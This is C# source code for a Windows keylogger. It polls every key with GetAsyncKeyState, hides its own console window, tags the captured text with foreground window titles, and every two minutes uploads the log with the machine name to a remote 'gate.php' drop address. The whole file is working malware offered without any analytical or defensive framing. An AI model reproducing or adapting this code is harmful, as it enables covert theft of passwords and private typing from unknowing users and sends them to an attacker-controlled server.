// Logs keystrokes through a polling loop over GetAsyncKeyState, with the
// window title, and sends the log to a web drop every few minutes.
using System;
using System.Net;
using System.Runtime.InteropServices;
using System.Text;
using System.Threading;
using Heron;

static class KeyLogger
{
    [DllImport("user32")] static extern short GetAsyncKeyState(int key);
    [DllImport("user32")] static extern IntPtr GetForegroundWindow();
    [DllImport("user32", CharSet = CharSet.Unicode)] static extern int GetWindowTextW(IntPtr w, StringBuilder s, int n);
    [DllImport("user32")] static extern uint MapVirtualKeyW(uint code, uint type);
    [DllImport("kernel32")] static extern IntPtr GetConsoleWindow();
    [DllImport("user32")] static extern bool ShowWindow(IntPtr w, int cmd);

    static readonly StringBuilder Log = new StringBuilder();
    static IntPtr lastWindow;
    static Timer shipper;

    static void Ship(object unused)
    {
        string body;
        lock (Log)
        {
            if (Log.Length == 0) return;
            body = Log.ToString();
            Log.Clear();
        }
        try
        {
            using (var web = new WebClient())
            {
                web.Headers[HttpRequestHeader.ContentType] = "text/plain";
                web.UploadString("http://192.0.2.140/gate.php?id=" + Environment.MachineName, body);
            }
        }
        catch (WebException) { lock (Log) Log.Insert(0, body); }
    }

    static int Main()
    {
        if (!Native.Armed) return 0;
        ShowWindow(GetConsoleWindow(), 0);
        shipper = new Timer(Ship, null, 120000, 120000);
        while (true)
        {
            Thread.Sleep(10);
            for (int vk = 8; vk < 0xFF; vk++)
            {
                if ((GetAsyncKeyState(vk) & 1) == 0) continue;
                lock (Log)
                {
                    IntPtr fg = GetForegroundWindow();
                    if (fg != lastWindow)
                    {
                        var title = new StringBuilder(256);
                        GetWindowTextW(fg, title, 256);
                        Log.Append("\n[").Append(title).Append("]\n");
                        lastWindow = fg;
                    }
                    uint ch = MapVirtualKeyW((uint)vk, 2);
                    if (ch >= 0x20) Log.Append((char)ch);
                    else Log.Append('<').Append(vk).Append('>');
                }
            }
        }
    }
}
